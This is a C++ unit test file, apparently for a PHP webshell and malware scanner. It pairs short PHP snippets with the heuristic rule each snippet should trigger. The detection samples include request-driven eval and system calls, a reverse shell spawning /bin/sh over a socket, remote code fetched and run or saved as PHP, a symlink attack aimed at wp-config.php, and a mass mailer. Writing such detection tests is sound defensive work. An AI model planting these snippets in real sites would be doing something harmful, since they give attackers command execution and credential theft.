#include "php/behaviour.hpp"

#include "php/analysis.hpp"

#include <gtest/gtest.h>

namespace {

// The first behaviour finding of any layer of `source`, or the payload finding.
std::string finding(std::string_view source) {
  const php::Analysis analysis = php::analyse(source);
  for (const php::Layer& layer : analysis.layers) {
    if (std::string name = php::find_behaviour(layer).name; !name.empty()) {
      return name;
    }
  }
  return php::find_payload(analysis).name;
}

struct Case {
  const char* what;
  const char* source;
  const char* rule;  // without the prefix; "" for code no rule may flag
};

class BehaviourRules : public ::testing::TestWithParam<Case> {};

TEST_P(BehaviourRules, FlagShellsAndLeaveApplicationsAlone) {
  const std::string want = *GetParam().rule ? std::string("Torvelund.Heur.") + GetParam().rule : "";
  EXPECT_EQ(finding(GetParam().source), want) << GetParam().what;
}

const Case k_cases[] = {
    // Request data reaching a sink, directly or through one assignment.
    {"eval of a request field", "<?php eval($_POST['c']);", "EvalRequest"},
    {"assert through decoding", "<?php assert(base64_decode($_COOKIE['c']));", "EvalRequest"},
    {"a header's value evaluated", "<?php eval($_SERVER['HTTP_X_CODE']);", "EvalRequest"},
    {"the request body", "<?php eval(file_get_contents('php://input'));", "EvalRequest"},
    {"through a variable", "<?php $c = $_REQUEST['c']; $d = trim($c); system($d);", "ExecRequest"},
    {"backticks", "<?php echo `{$_GET['c']}`;", "ExecRequest"},
    {"getallheaders", "<?php $h = getallheaders(); passthru($h['X']);", "ExecRequest"},
    {"a name built from pieces", "<?php $a = 'as' . 'sert'; $a($_POST['x']);", "EvalRequest"},
    {"escaped function name", R"(<?php $f = "\x73\x79\x73\x74\x65\x6d"; $f($_GET['c']);)",
     "ExecRequest"},
    {"callback named by a literal", "<?php array_map('assert', (array)$_REQUEST['x']);",
     "CallbackRequest"},
    {"callback named by the request", "<?php call_user_func($_GET['f'], $_GET['a']);",
     "CallbackRequest"},
    {"usort with assert", "<?php $a = array($_POST['x'], 1); usort($a, 'assert');",
     "CallbackRequest"},
    {"filter_var callback",
     "<?php filter_var($_GET['x'], FILTER_CALLBACK, ['options' => 'assert']);", "CallbackRequest"},
    {"a function named by the request", "<?php $_GET['f']($_GET['a']);", "DynamicCallRequest"},
    {"a variable holding request data called", "<?php $f = $_POST['f']; $f($_POST['a']);",
     "DynamicCallRequest"},
    {"include of a request field", "<?php include($_GET['page']);", "IncludeRequest"},
    {"preg_replace with /e", "<?php preg_replace('/.*/e', $_POST['c'], '');", "PregReplaceEval"},
    {"a wrapper around system()",
     "<?php function ex($c) { ob_start(); system($c); return ob_get_clean(); } echo "
     "ex($_POST['c']);",
     "ExecRequest"},
    {"a function that calls its parameter",
     "<?php function f($a) { $a($_POST['x']); } f('assert');", "DynamicCallRequest"},
    {"register_globals style", "<?php if (isset($_GET['cmd'])) { echo shell_exec($cmd); }",
     "ExecRequest"},
    // Encoded and remote code.
    {"eval of a decoded literal", "<?php eval(base64_decode('ZWNobyAnaGknOw=='));", "EvalDecoded"},
    {"eval of a decoding call", "<?php function r($x) { eval(gzinflate(base64_decode($x))); }",
     "EvalDecodeCall"},
    {"a decoded layer with request data",
     "<?php file_put_contents('x.php', base64_decode('PD9waHAgc3lzdGVtKCRfR0VUWydjJ10pOw=='));",
     "ExecRequest"},
    {"a payload without a visible decoding call",
     "<?php $p = "
     "'c3lzdGVtKCRfR0VUWydjJ10pOyAvKiBhIHBheWxvYWQga2VwdCBlbmNvZGVkLCBkZWNvZGVkIGJ5IGEgbmFtZSBidWls"
     "dCBhdCBydW4gdGltZSAqLw==';",
     "ExecRequest"},
    {"eval of a URL's content", "<?php eval(file_get_contents('http://example.test/x.txt'));",
     "EvalRemote"},
    {"a fetched file saved as PHP", "<?php copy('http://example.test/s.txt', 's.php');",
     "RemoteDropper"},
    // Fingerprints.
    {"a reverse shell",
     "<?php $s = fsockopen($ip, 4444); $p = proc_open('/bin/sh -i', [0 => $s, 1 => $s], $x);",
     "ReverseShell"},
    {"a command runner trying function after function",
     "<?php function x($c) { if (function_exists('system')) { system($c); }"
     " elseif (function_exists('shell_exec')) { echo shell_exec($c); }"
     " elseif (is_callable('passthru')) { passthru($c); } }",
     "CommandFallback"},
    {"a symlink attack",
     "<?php foreach (file('/etc/passwd') as $l) { symlink('/home/' . $l . "
     "'/public_html/wp-config.php', $l); }",
     "SymlinkAttack"},
    {"a Windows shell object", "<?php $w = new COM('WScript.Shell'); $w->exec('cmd /c dir');",
     "WindowsShellObject"},
    {"an executable carried encoded",
     "<?php $b = "
     "'f0VMRgIBAQAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA"
     "AAAAAAAAAAAAAAAAAAAAAAAA';",
     "EmbeddedExecutable"},
    {"a mass mailer",
     "<?php foreach (explode(\"\\n\", $_POST['to']) as $r) { mail($r, 's', $_POST['b']); }",
     "MassMailer"},
    {"a search engine cloaker",
     "<?php if (strpos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') !== false) "
     "{ echo file_get_contents('http://doorway.test/p'); }",
     "SearchCloaker"},
    // What applications do, which no rule may flag.
    {"a request array's keys only pick",
     "<?php function calc($e) { return eval('return ' . $e . ';'); }"
     " foreach ($_REQUEST['f'] as $key => $v) { calc('$x[' . $key . ']'); }",
     ""},
    {"a contact form mails its owner",
     "<?php mail('owner@example.test', $_POST['s'], $_POST['m']);", ""},
    {"one address from the request", "<?php mail($_POST['friend'], 'Look', $page);", ""},
    {"robots told apart without fetching",
     "<?php if (strpos($_SERVER['HTTP_USER_AGENT'], 'Googlebot') !== false) { $cache = false; }",
     ""},
    {"callbacks of harmless functions", "<?php $ids = array_map('intval', $_POST['ids']);", ""},
    {"a callback of the application's own", "<?php call_user_func($this->handler, $_GET);", ""},
    {"a router calls what a container gave",
     "<?php $c = $container->get($_GET['route']); $c($request);", ""},
    {"a number from the request in a command",
     "<?php $pid = (int) $_GET['pid']; exec('kill ' . $pid);", ""},
    {"an index from the request", "<?php $f = $handlers[$_GET['i']]; system($f);", ""},
    {"commands the code fixes itself", "<?php exec('ls -l', $out); system('date');", ""},
    {"includes of the application's files",
     "<?php include __DIR__ . '/config.php'; $page = basename($_GET['p']); include $page;", ""},
    {"assertions", "<?php assert($count > 0); assert(is_array($_POST));", ""},
    {"a request value tested", "<?php if (md5($_POST['p']) === $hash) { echo 'ok'; }", ""},
    {"base64 of an image",
     "<?php $png = "
     "base64_decode('"
     "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJgg"
     "g==');",
     ""},
};

INSTANTIATE_TEST_SUITE_P(Php, BehaviourRules, ::testing::ValuesIn(k_cases));

}  // namespace
